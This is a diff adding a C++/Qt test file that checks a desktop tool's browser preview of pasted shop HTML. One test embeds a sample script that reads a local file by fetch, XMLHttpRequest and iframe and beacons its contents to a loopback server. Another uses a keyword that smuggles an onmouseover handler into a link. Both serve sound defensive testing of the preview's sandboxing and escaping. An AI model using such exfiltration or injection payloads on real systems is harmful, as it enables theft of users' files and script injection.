@@ -1,0 +1,255 @@
+// The composed code in a real browser view. The preview must not let pasted
+// code read the seller's files and send them away, while the code's images
+// still show; and the code must come out in a browser as the seller typed it.
+#include "gui/controltext.h"
+#include "gui/tfrmsearch.h"
+#include "tests/support/scripteddialogs.h"
+#include "tests/support/workdir.h"
+
+#include "tests/support/children.h"
+#include "tests/support/qtprinters.h"
+
+#include <gtest/gtest.h>
+
+#include <QAbstractButton>
+#include <QBuffer>
+#include <QFile>
+#include <QImage>
+#include <QJsonArray>
+#include <QJsonDocument>
+#include <QJsonObject>
+#include <QSignalSpy>
+#include <QTcpServer>
+#include <QTcpSocket>
+#include <QTest>
+#include <QUrl>
+#include <QWebEngineScript>
+#include <QWebEngineSettings>
+#include <QWebEngineView>
+
+#include <memory>
+
+namespace {
+
+constexpr int LoadWait = 30000;
+
+QByteArray pngOfWidth(int width)
+{
+    QImage image(width, 2, QImage::Format_RGB32);
+    image.fill(Qt::red);
+    QByteArray bytes;
+    QBuffer buffer(&bytes);
+    buffer.open(QIODevice::WriteOnly);
+    image.save(&buffer, "PNG");
+    return bytes;
+}
+
+// A web server on 127.0.0.1 that records the path of every request. It serves
+// a PNG 7 pixels wide at /image.png and an empty answer for anything else.
+class LoopbackServer {
+public:
+    LoopbackServer()
+    {
+        EXPECT_TRUE(m_server.listen(QHostAddress(QStringLiteral("127.0.0.1"))));
+        QObject::connect(&m_server, &QTcpServer::newConnection, [this] {
+            while (QTcpSocket *socket = m_server.nextPendingConnection()) {
+                auto *received = new QByteArray;
+                QObject::connect(socket, &QTcpSocket::readyRead, socket, [this, socket, received] {
+                    *received += socket->readAll();
+                    if (!received->contains("\r\n\r\n"))
+                        return;
+                    const QByteArray path = received->split(' ').value(1);
+                    paths << QString::fromLatin1(path);
+                    const QByteArray body = path == "/image.png" ? pngOfWidth(7) : QByteArray();
+                    socket->write("HTTP/1.1 200 OK\r\nConnection: close\r\nAccess-Control-Allow-Origin: *\r\n"
+                                  "Content-Type: " + QByteArray(body.isEmpty() ? "text/plain" : "image/png")
+                                  + "\r\nContent-Length: " + QByteArray::number(body.size()) + "\r\n\r\n" + body);
+                    socket->disconnectFromHost();
+                });
+                QObject::connect(socket, &QTcpSocket::disconnected, socket, [socket, received] {
+                    delete received;
+                    socket->deleteLater();
+                });
+            }
+        });
+    }
+
+    QString address(const QString &path) const
+    {
+        return QStringLiteral("http://127.0.0.1:%1%2").arg(m_server.serverPort()).arg(path);
+    }
+
+    QStringList paths;
+
+private:
+    QTcpServer m_server;
+};
+
+// Runs a script in the application's own world, which works whether or not
+// the page's scripts may run, and returns its result.
+QVariant fromApplicationWorld(QWebEngineView *view, const QString &script)
+{
+    QVariant result;
+    bool done = false;
+    view->page()->runJavaScript(script, QWebEngineScript::ApplicationWorld, [&](const QVariant &value) {
+        result = value;
+        done = true;
+    });
+    EXPECT_TRUE(QTest::qWaitFor([&] { return done; }, LoadWait));
+    return result;
+}
+
+bool loadsFully(QWebEngineView *view, const std::function<void()> &start)
+{
+    QSignalSpy finished(view, &QWebEngineView::loadFinished);
+    start();
+    return QTest::qWaitFor([&] { return !finished.isEmpty(); }, LoadWait) && finished.last().value(0).toBool();
+}
+
+class PreviewInBrowser : public ::testing::Test {
+protected:
+    void SetUp() override
+    {
+        window = std::make_unique<Tfrmsearch>();
+        preview = childOf<QWebEngineView>(window.get(), "ewbcr2");
+        // The start page is loading; let it finish before the preview replaces it.
+        QSignalSpy started(preview, &QWebEngineView::loadFinished);
+        ASSERT_TRUE(QTest::qWaitFor([&] { return !started.isEmpty(); }, LoadWait));
+    }
+    void set(const char *setting, const QString &text) { setControlText(window.get(), QLatin1String(setting), text); }
+    bool composeAndShow()
+    {
+        return loadsFully(preview, [this] { childOf<QAbstractButton>(window.get(), "btn1")->click(); })
+            && preview->url().fileName() == u"yulan.html";
+    }
+
+    ScriptedDialogs dialogs;
+    WorkDir work;
+    std::unique_ptr<Tfrmsearch> window;
+    QWebEngineView *preview = nullptr;
+};
+
+TEST_F(PreviewInBrowser, PastedScriptsReadNoFileWhileTheImagesShow)
+{
+    LoopbackServer server;
+    QFile secret(work.file(QStringLiteral("secret.txt")));
+    ASSERT_TRUE(secret.open(QIODevice::WriteOnly));
+    secret.write("private-letter");
+    secret.close();
+    QFile localImage(work.file(QStringLiteral("local.png")));
+    ASSERT_TRUE(localImage.open(QIODevice::WriteOnly));
+    localImage.write(pngOfWidth(9));
+    localImage.close();
+
+    // A template bought online, say: it shows three images, and its script
+    // tries three ways to read a file beside the page and send it away.
+    const QString secretUrl = QUrl::fromLocalFile(secret.fileName()).toString();
+    const QString customHtml =
+        QStringLiteral(R"(<img id="remote" src="%1"><img id="local" src="%2"><img id="inline" src="data:image/png;base64,%3">)")
+            .arg(server.address(QStringLiteral("/image.png")), QUrl::fromLocalFile(localImage.fileName()).toString(),
+                 QString::fromLatin1(pngOfWidth(3).toBase64()))
+        + QStringLiteral(R"(<script>
+document.body.setAttribute('data-ran', 'yes');
+const send = (how, text) => { new Image().src = '%1/' + how + '?' + encodeURIComponent(text); };
+fetch('%2').then(r => r.text()).then(t => send('fetch', t));
+const xhr = new XMLHttpRequest();
+xhr.onload = () => send('xhr', xhr.responseText);
+xhr.open('GET', '%2');
+xhr.send();
+const frame = document.createElement('iframe');
+frame.onload = () => send('iframe', frame.contentDocument.body.innerText);
+frame.src = '%2';
+document.body.appendChild(frame);
+</script>)").arg(server.address(QStringLiteral("/sent")), secretUrl);
+    set("mmozidingyi", customHtml);
+    ASSERT_TRUE(composeAndShow());
+
+    EXPECT_EQ(fromApplicationWorld(preview, QStringLiteral("document.body.getAttribute('data-ran')")).toString(), QString());
+    EXPECT_EQ(fromApplicationWorld(preview, QStringLiteral("['remote', 'local', 'inline'].map(id => document.getElementById(id).naturalWidth).join(' ')")),
+              QVariant(QStringLiteral("7 9 3")));
+    EXPECT_EQ(server.paths, QStringList{QStringLiteral("/image.png")});
+
+    // The same page where scripts run reads the file each of the three ways:
+    // the test above would have seen a leak.
+    QWebEngineView scripted;
+    scripted.settings()->setAttribute(QWebEngineSettings::LocalContentCanAccessRemoteUrls, true);
+    ASSERT_TRUE(loadsFully(&scripted, [&] { scripted.load(preview->url()); }));
+    const QStringList leaks{QStringLiteral("/sent/fetch?private-letter"), QStringLiteral("/sent/xhr?private-letter"),
+                            QStringLiteral("/sent/iframe?private-letter")};
+    EXPECT_TRUE(QTest::qWaitFor([&] { return server.paths.size() >= 2 + leaks.size(); }, LoadWait));
+    for (const QString &leak : leaks)
+        EXPECT_TRUE(server.paths.contains(leak)) << leak.toStdString() << " in " << server.paths.join(' ').toStdString();
+}
+
+TEST_F(PreviewInBrowser, OnlyThePreviewStopsScriptsAndItsStartPageStillShows)
+{
+    // Against a view as Qt makes it, the two views differ in the remote access
+    // that they had before, and the preview in its scripts: nothing else.
+    QWebEngineView plain;
+    auto *imageSpace = childOf<QWebEngineView>(window.get(), "ewbcr1");
+    for (int a = QWebEngineSettings::AutoLoadImages; a <= QWebEngineSettings::NavigateOnDropEnabled; ++a) {
+        const auto attribute = QWebEngineSettings::WebAttribute(a);
+        const bool expected = attribute == QWebEngineSettings::LocalContentCanAccessRemoteUrls
+                                  ? true
+                                  : plain.settings()->testAttribute(attribute);
+        EXPECT_EQ(imageSpace->settings()->testAttribute(attribute), expected) << a;
+        EXPECT_EQ(preview->settings()->testAttribute(attribute),
+                  attribute == QWebEngineSettings::JavascriptEnabled ? false : expected) << a;
+    }
+    // The bundled start page needs no script: it shows its how-to text.
+    EXPECT_TRUE(fromApplicationWorld(preview, QStringLiteral("document.body.innerText")).toString().contains(QStringLiteral("如何使用")));
+}
+
+// The words that once broke their links, and plain ones.
+const QStringList HotWords = {
+    QStringLiteral("AT&T"), QStringLiteral("#1"), QStringLiteral("C++"), QStringLiteral("100%"),
+    QStringLiteral("a<b"), QStringLiteral(R"(x"onmouseover="document.title='hit')"), QStringLiteral("27\"显示器"),
+    QStringLiteral("新 品，特价"), QStringLiteral("Brellum"), QStringLiteral("热搜词："),
+};
+
+TEST_F(PreviewInBrowser, ShopperSeesTheCodeAsTyped)
+{
+    const QString shop = QStringLiteral(R"(http://shop.example/"x)");
+    const QString font = QStringLiteral(R"("Microsoft YaHei")");
+    QStringList quoted;
+    for (const QString &word : HotWords)
+        quoted << u'"' + QString(word).replace(u'"', QStringLiteral("\"\"")) + u'"';
+    set("mmoreci", quoted.join(u'，'));
+    set("edtshop", shop);
+    set("cbbfont", font);
+    set("edtwenbenzi", QStringLiteral("27\"显示器"));
+    childOf<QAbstractButton>(window.get(), "rb2")->click();
+    childOf<QAbstractButton>(window.get(), "chk2")->click();
+    ASSERT_TRUE(composeAndShow());
+
+    const QJsonObject page = QJsonDocument::fromJson(fromApplicationWorld(preview, QStringLiteral(R"(JSON.stringify({
+  links: Array.from(document.querySelectorAll('form div a'), a => ({
+      keyword: new URL(a.href).searchParams.get('keyword'), text: a.textContent,
+      handlers: a.getAttributeNames().filter(n => n.startsWith('on')).length,
+      font: getComputedStyle(a).fontFamily, decoration: getComputedStyle(a).textDecorationLine })),
+  inputs: Array.from(document.querySelectorAll('form input'), i => ({
+      font: getComputedStyle(i).fontFamily, align: getComputedStyle(i).textAlign, value: i.value })),
+  action: document.forms[0].getAttribute('action')
+}))")).toString().toUtf8()).object();
+
+    const QJsonArray links = page[QStringLiteral("links")].toArray();
+    ASSERT_EQ(links.size(), HotWords.size());
+    for (qsizetype i = 0; i < HotWords.size(); ++i) {
+        const QJsonObject link = links[i].toObject();
+        EXPECT_EQ(link[QStringLiteral("keyword")].toString(), HotWords[i]);
+        EXPECT_EQ(link[QStringLiteral("text")].toString(), HotWords[i]);
+        EXPECT_EQ(link[QStringLiteral("handlers")].toInt(), 0) << HotWords[i].toStdString();
+        EXPECT_EQ(link[QStringLiteral("font")].toString(), font);
+        EXPECT_EQ(link[QStringLiteral("decoration")].toString(), QStringLiteral("none"));
+    }
+
+    const QJsonArray inputs = page[QStringLiteral("inputs")].toArray();
+    ASSERT_EQ(inputs.size(), 3);   // the text input, the submit button, the extra button
+    for (const QJsonValue &input : inputs)
+        EXPECT_EQ(input[QStringLiteral("font")].toString(), font);
+    EXPECT_EQ(inputs[0][QStringLiteral("value")].toString(), QStringLiteral("27\"显示器"));
+    EXPECT_EQ(inputs[2][QStringLiteral("align")].toString(), QStringLiteral("center"));
+    EXPECT_EQ(page[QStringLiteral("action")].toString(), shop + QStringLiteral("/search.htm?search=y&v=1"));
+}
+
+} // namespace
